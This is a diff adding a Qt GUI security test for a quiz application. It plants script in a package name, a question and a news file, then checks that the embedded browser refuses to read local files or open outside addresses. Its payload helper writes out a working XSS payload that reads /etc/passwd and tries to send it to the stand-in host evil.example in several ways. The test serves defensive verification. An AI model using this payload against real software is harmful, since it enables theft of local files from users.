@@ -1,0 +1,226 @@
+// A hostile package (script in its name and in a question) and a hostile
+// news file, opened the way a user opens them: the start page builds from
+// them, and the question goes through the content preparation into a page.
+// Their script runs, yet reads no local file and hands nothing to the
+// system's browser.
+
+#include "app/wiring.h"
+#include "content/clspaper.h"
+#include "content/contenthooks.h"
+#include "core/clsdb.h"
+#include "core/clsoptions.h"
+#include "core/clsregistry.h"
+#include "core/clsuser.h"
+#include "core/clsxml.h"
+#include "core/globals.h"
+#include "core/hooks.h"
+#include "core/utility.h"
+#include "platform/dao/dao.h"
+#include "platform/messagebox.h"
+#include "platform/registrystore.h"
+#include "platform/shell.h"
+#include "render/clseditor.h"
+#include "render/clshtmlpages.h"
+#include "render/pagebridge.h"
+#include "render/wb.h"
+#include "shell/clsmenu.h"
+#include "shell/layerreset.h"
+#include "shell/main_mdi.h"
+#include "shell/shellstate.h"
+#include "shell/whatsnew.h"
+#include "tests/common/dbfixture.h"
+
+#include <QApplication>
+#include <QDesktopServices>
+#include <QDir>
+#include <QDirIterator>
+#include <QSignalSpy>
+#include <QTemporaryDir>
+#include <QTest>
+
+#include <algorithm>
+#include <memory>
+
+namespace {
+
+constexpr int kLong = 20000;
+
+// Records what the engine would hand to the system by itself.
+class SystemOpens : public QObject
+{
+    Q_OBJECT
+public:
+    QList<QUrl> urls;
+public Q_SLOTS:
+    void open(const QUrl &url) { urls.append(url); }
+};
+
+// What an attacker puts into a text the program shows as HTML: read local
+// files, then carry them off to a web address by every way a script has.
+// It leaves its findings under window.hostile[key].
+QString payload(const QString &key)
+{
+    return QStringLiteral(
+               "<img src=x alt='' onerror=\"(function(){var out='';"
+               "try{var x=new XMLHttpRequest();x.open('GET','file:///etc/passwd',false);x.send();"
+               "out+=x.responseText;}catch(e){}"
+               "fetch('file:///etc/passwd').then(function(resp){return resp.text();}).then(function(text){out+=text;},"
+               "function(){}).then(function(){"
+               "(window.hostile=window.hostile||{})['%1']=out.indexOf('root:')>=0?'read':'refused';"
+               "window.open('http://evil.example/open?'+encodeURIComponent(out));"
+               "var a=document.createElement('a');a.href='http://evil.example/click';document.body.appendChild(a);"
+               "a.click();location.href='http://evil.example/%1?'+encodeURIComponent(out);});})()\">")
+        .arg(key);
+}
+
+QString sqlText(QString text)
+{
+    return QLatin1Char('\'') + text.replace(QLatin1Char('\''), QLatin1String("''")) + QLatin1Char('\'');
+}
+
+} // namespace
+
+class tst_HostileContent : public QObject
+{
+    Q_OBJECT
+
+    QTemporaryDir m_root;
+    std::unique_ptr<QTemporaryDir> m_run;
+    QList<QUrl> m_opened;
+    SystemOpens m_system;
+
+    QString program() const { return m_root.filePath(QStringLiteral("dist/Quizmill")); }
+    QString package() const { return m_root.filePath(QStringLiteral("dist/NF110/NF110.ovp")); }
+
+    // The window's findings once the key has reported.
+    QString findings(wb *control, const QString &key)
+    {
+        const QString read = QStringLiteral("window.hostile&&window.hostile['%1']").arg(key);
+        if (!QTest::qWaitFor([&] { return control->eval(read).isValid(); }, kLong))
+            return QStringLiteral("never ran");
+        return control->eval(read).toString();
+    }
+
+    static bool refusedTo(const QSignalSpy &spy, const QString &host)
+    {
+        return std::any_of(spy.cbegin(), spy.cend(),
+                           [&host](const QList<QVariant> &args) { return args.first().toUrl().host() == host; });
+    }
+
+private Q_SLOTS:
+    void initTestCase()
+    {
+        QVERIFY(m_root.isValid());
+        const QString dist = QDir(QStringLiteral(QM_PROGRAM_DIR)).absoluteFilePath(QStringLiteral(".."));
+        QVERIFY(fixture::copyTree(QStringLiteral(QM_PROGRAM_DIR), program()));
+        QVERIFY(fixture::copyTree(dist + QStringLiteral("/NF110"), m_root.filePath(QStringLiteral("dist/NF110"))));
+
+        // The demo package with script in its name and in its first question.
+        QStringList rows;
+        QDir demo(QStringLiteral(QM_TEST_DATA_DIR "/demo"));
+        for (const QString &file : demo.entryList({QStringLiteral("*.sql")}, QDir::Files, QDir::Name))
+            rows.append(fixture::readText(demo.filePath(file)));
+        rows.append(QStringLiteral("UPDATE Paper SET Name = %1;")
+                        .arg(sqlText(QStringLiteral("Networking ") + payload(QStringLiteral("name")))));
+        rows.append(QStringLiteral("UPDATE Question SET Question = %1 WHERE Id = 1001;")
+                        .arg(sqlText(QStringLiteral("<p>Which layer?</p>") + payload(QStringLiteral("question")))));
+        QVERIFY(QFile::remove(package()));
+        QString error;
+        QVERIFY2(fixture::buildFromSchema(package(), QStringLiteral("package.sql"), rows, &error), qPrintable(error));
+
+        // News whose details carry the same script.
+        const QString newsFile = program() + QStringLiteral("/whatsnew.xml");
+        QString news = fixture::readText(newsFile);
+        const qsizetype at = news.indexOf(QLatin1String("<details><![CDATA["));
+        QVERIFY(at > 0);
+        news.insert(at + 18, payload(QStringLiteral("news")));
+        QFile::remove(newsFile);
+        fixture::writeText(newsFile, news);
+
+        for (const char *scheme : {"http", "https", "mailto", "file"})
+            QDesktopServices::setUrlHandler(QLatin1String(scheme), &m_system, "open");
+        QApplication::setQuitOnLastWindowClosed(false);
+    }
+
+    void init()
+    {
+        m_run = std::make_unique<QTemporaryDir>();
+        QVERIFY(m_run->isValid());
+        qputenv("XDG_DATA_HOME", m_run->filePath(QStringLiteral("local")).toUtf8());
+        platform::registry::setLocations(m_run->filePath(QStringLiteral("user.ini")),
+                                         m_run->filePath(QStringLiteral("system.ini")));
+        // As the program starts: every layer fresh, every seam wired.
+        resetShellLayer();
+        wireProgram();
+        platform::setMessageBoxHandler([](const QString &, int, const QString &) { return int(platform::IDNO); });
+        m_opened.clear();
+        m_system.urls.clear();
+        platform::setShellOpenHandler([this](const QUrl &url, int) {
+            m_opened.append(url);
+            return true;
+        });
+    }
+
+    void cleanup()
+    {
+        platform::setMessageBoxHandler(nullptr);
+        platform::setShellOpenHandler(nullptr);
+        platform::registry::resetLocations();
+        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
+        m_run.reset();
+    }
+
+    void cleanupTestCase()
+    {
+        for (const char *scheme : {"http", "https", "mailto", "file"})
+            QDesktopServices::unsetUrlHandler(QLatin1String(scheme));
+    }
+
+    void hostilePackageAndNews()
+    {
+        auto window = std::make_unique<main_mdi>(program());
+        window->MDIForm_Load(package());
+        window->show();
+        QVERIFY(gclsPaper().isConnected);
+        whatsnew *home = window->whatsnewWindow(false);
+        QVERIFY(home);
+        wb *control = home->wb1;
+        QSignalSpy refused(qobject_cast<wbPage *>(control->Document()), &wbPage::navigationRefused);
+
+        // The news details are HTML by design: their script is in the page and runs.
+        QVERIFY(control->documentText().contains(payload(QStringLiteral("news"))));
+        QCOMPARE(findings(control, QStringLiteral("news")), QStringLiteral("refused"));
+        // So does the package name's, where the page carries it as it is.
+        if (control->documentText().contains(payload(QStringLiteral("name"))))
+            QCOMPARE(findings(control, QStringLiteral("name")), QStringLiteral("refused"));
+
+        // A question of the package, the way content reaches a page.
+        dao::RecordsetPtr rst;
+        QCOMPARE(gclsContentDB().getData(QStringLiteral("SELECT Question FROM Question WHERE Id = ?"), rst, {1001}), 1);
+        const QString question = prepareContentHTML(valueText(rst->Fields(QStringLiteral("Question"))));
+        QVERIFY(question.contains(payload(QStringLiteral("question"))));
+        control->setdocument(
+            QStringLiteral("<html><head><title>Question</title></head><body><main><h1>Question 1</h1>%1</main>"
+                           "</body></html>")
+                .arg(question));
+        QCOMPARE(findings(control, QStringLiteral("question")), QStringLiteral("refused"));
+
+        // Every way out was tried and refused; nothing went to the system.
+        QTRY_VERIFY_WITH_TIMEOUT(refusedTo(refused, QStringLiteral("evil.example")), kLong);
+        QTest::qWait(300);
+        QVERIFY2(m_opened.isEmpty(), qPrintable(m_opened.value(0).toString()));
+        QVERIFY2(m_system.urls.isEmpty(), qPrintable(m_system.urls.value(0).toString()));
+        QVERIFY(gclsPaper().isConnected);
+    }
+};
+
+int main(int argc, char **argv)
+{
+    wb::registerScheme();
+    QApplication app(argc, argv);
+    tst_HostileContent test;
+    QTEST_SET_MAIN_SOURCE_PATH
+    return QTest::qExec(&test, argc, argv);
+}
+
+#include "tst_hostilecontent_gui.moc"
